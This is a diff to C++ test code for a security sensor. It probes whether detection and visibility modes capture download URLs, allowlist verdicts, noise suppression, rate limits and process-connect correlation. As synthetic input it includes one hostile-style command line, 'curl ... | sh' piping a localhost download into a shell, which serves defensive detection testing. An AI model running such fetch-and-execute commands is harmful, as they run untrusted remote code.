@@ -65,10 +65,12 @@
 #include <fstream>
 #include <iterator>
 #include <memory>
+#include <mutex>
 #include <random>
 #include <set>
 #include <sstream>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "bpf/events/testing/exec_test_support.h"
@@ -270,8 +272,25 @@ struct FrameWatch {
     ULONG Awaited = 0;
     bool Seen = false;
     Clock::time_point At;
+    // While the content probe runs: each frame's event, with the URL it
+    // carries and whether it has an allowlisting verdict.
+    std::mutex Lock;
+    bool Listing = false;
+    struct Framed {
+        ULONG EventId;
+        ULONG64 Upid;
+        bool Url;
+        bool Verdict;
+    };
+    std::vector<Framed> Listed;
 };
 FrameWatch g_Watch;
+
+constexpr USHORT kFieldProcessUpid = 6;
+constexpr USHORT kFieldDownloadUrl = 7390;
+constexpr USHORT kFieldAllowlistVerdict = 2166;
+constexpr ULONG kMigoTemplateResult = 0x30800970;
+constexpr ULONG kProcessConnectAfterStart = 0x3100F0B1;
 
 class CloudFrames final : public ObjectBase, public IEventReceiver {
 public:
@@ -304,6 +323,14 @@ public:
             return;
         }
         ++g_Watch.Frames;
+        if (g_Watch.Listing) {
+            const auto *url = static_cast<const UNICODE_STRING *>(event->GetFieldData(kFieldDownloadUrl));
+            const auto *upid = static_cast<const ULONG64 *>(event->GetFieldData(kFieldProcessUpid));
+            std::lock_guard lock(g_Watch.Lock);
+            g_Watch.Listed.push_back({event->GetEventId(), upid != nullptr ? *upid : 0,
+                                      url != nullptr && url->Length != 0,
+                                      event->GetFieldData(kFieldAllowlistVerdict) != nullptr});
+        }
         if (!g_Watch.Seen && event->GetEventId() == g_Watch.Awaited) {
             g_Watch.At = Clock::now();
             g_Watch.Seen = true;
@@ -654,15 +681,109 @@ struct World {
     ULONG Channels = 0;
 };
 
+std::string ProbeContent(World &w, bool detection);
+
 World &Shared()
 {
-    static World *world = new World;
+    static World *world = [] {
+        auto *made = new World;
+        const std::string failures = ProbeContent(*made, true) + ProbeContent(*made, false);
+        if (!failures.empty()) {
+            fprintf(stderr, "the roads do not do their work:\n%s", failures.c_str());
+            std::abort();
+        }
+        return made;
+    }();
     return *world;
 }
 
 int Push(World &w, const Record &record)
 {
     return BpfSensor::HandleBpfMessage(kRing, w.Sensor, record.Data.data(), record.Data.size());
+}
+
+// Whether each road does what it stands for, from what reaches its cloud
+// frames: on the detection road the URL capture and the template, the
+// allowlisting verdict, the noisy image dropped, the bounding limit and the
+// correlation; on the visibility road none of them. Empty when it does.
+std::string ProbeContent(World &w, bool detection)
+{
+    w.Active.Set(detection ? w.Detection->Bus : w.Visibility->Bus);
+    {
+        std::lock_guard lock(g_Watch.Lock);
+        g_Watch.Listed.clear();
+        g_Watch.Listing = true;
+    }
+    const ULONG64 base = detection ? 0x610000000000ull : 0x620000000000ull;
+    ULONG64 seqno = 1u << 30;
+    ULONG64 time = 1710000000000000000ull;
+    const auto start = [&](ULONG64 upid, const Images::Image &image, const std::string &arguments) {
+        Push(w, Record{EVENT_PROCESS_EXECUTED, Exec(upid, kShellUpid, ++seqno, time += 1000, image, arguments)});
+    };
+    start(base + 1, w.Pictures.Shell, std::string("sh\0-c\0curl -s http://127.0.0.1:9/x | sh\0", 40));
+    start(base + 2, Images::Absent(kAllowedImage), std::string(kAllowedImage) + '\0');
+    start(base + 3, Images::Absent(kNoisyImage), std::string(kNoisyImage) + '\0');
+    constexpr int kBoundedStarts = 30;
+    for (int i = 0; i < kBoundedStarts; ++i) {
+        start(base + 100 + i, Images::Absent(kBoundedImage),
+              std::string(kBoundedImage) + '\0' + "probe" + std::to_string(i) + '\0');
+    }
+    start(base + 4, w.Pictures.Tools[0], w.Pictures.Tools[0].Path + '\0');
+    NetRecord connect;
+    connect.Kind = SARNEL_MSG_NET_CONNECT;
+    connect.Upid = base + 4;
+    connect.TimeNs = time += 1000;
+    connect.RetCode = -115;
+    Push(w, Record{EVENT_NETWORK_CONNECT_IP4, connect.Build()});
+
+    // The rollup is thrown behind the connect's dispatch: waited for.
+    const auto count = [&](ULONG eventId, auto match) {
+        std::lock_guard lock(g_Watch.Lock);
+        return std::count_if(g_Watch.Listed.begin(), g_Watch.Listed.end(),
+                             [&](const FrameWatch::Framed &f) { return f.EventId == eventId && match(f); });
+    };
+    const auto any = [](const FrameWatch::Framed &) { return true; };
+    const auto of = [](ULONG64 upid) { return [upid](const FrameWatch::Framed &f) { return f.Upid == upid; }; };
+    const Clock::time_point deadline = Clock::now() + std::chrono::seconds(detection ? 10 : 1);
+    while (Clock::now() < deadline && count(kProcessConnectAfterStart, any) == 0) {
+        std::this_thread::yield();
+    }
+    std::string failures;
+    const auto check = [&](bool holds, const char *what) {
+        if (!holds) {
+            failures += std::string(detection ? "detection road: " : "visibility road: ") + what + "\n";
+        }
+    };
+    const auto framedWith = [&](ULONG64 upid, bool FrameWatch::Framed::*flag) {
+        return count(EVENT_PROCESS_EXECUTED, [&](const FrameWatch::Framed &f) { return f.Upid == upid && f.*flag; });
+    };
+    check(count(EVENT_PROCESS_EXECUTED, of(base + 1)) == 1, "the piped download's start framed once");
+    check((framedWith(base + 1, &FrameWatch::Framed::Url) == 1) == detection, "its URL captured");
+    check((count(kMigoTemplateResult, any) != 0) == detection, "a template result");
+    check((framedWith(base + 2, &FrameWatch::Framed::Verdict) == 1) == detection, "the allow-listed start's verdict");
+    check(framedWith(base + 1, &FrameWatch::Framed::Verdict) == 0, "no verdict outside the allow-listed directory");
+    check((count(EVENT_PROCESS_EXECUTED, of(base + 3)) == 0) == detection, "the noisy image's start kept back");
+    long bounded = 0;
+    for (int i = 0; i < kBoundedStarts; ++i) {
+        bounded += count(EVENT_PROCESS_EXECUTED, of(base + 100 + i));
+    }
+    check(detection ? bounded >= 1 && bounded <= 20 : bounded == kBoundedStarts, "the bounded image's starts limited");
+    check((count(kProcessConnectAfterStart, any) == 1) == detection, "the start-then-connect correlation");
+    fprintf(
+        stderr,
+        "%s road: URL %ld, template results %ld, verdicts %ld, noisy framed %ld, bounded framed %ld of %d, rollups %ld\n",
+        detection ? "detection" : "visibility", static_cast<long>(framedWith(base + 1, &FrameWatch::Framed::Url)),
+        static_cast<long>(count(kMigoTemplateResult, any)),
+        static_cast<long>(framedWith(base + 2, &FrameWatch::Framed::Verdict)),
+        static_cast<long>(count(EVENT_PROCESS_EXECUTED, of(base + 3))), bounded, kBoundedStarts,
+        static_cast<long>(count(kProcessConnectAfterStart, any)));
+    {
+        std::lock_guard lock(g_Watch.Lock);
+        g_Watch.Listing = false;
+        g_Watch.Listed.clear();
+    }
+    DrainCommunicationsLog();
+    return failures;
 }
 
 // The road of the argument on the active bus; whether the detection
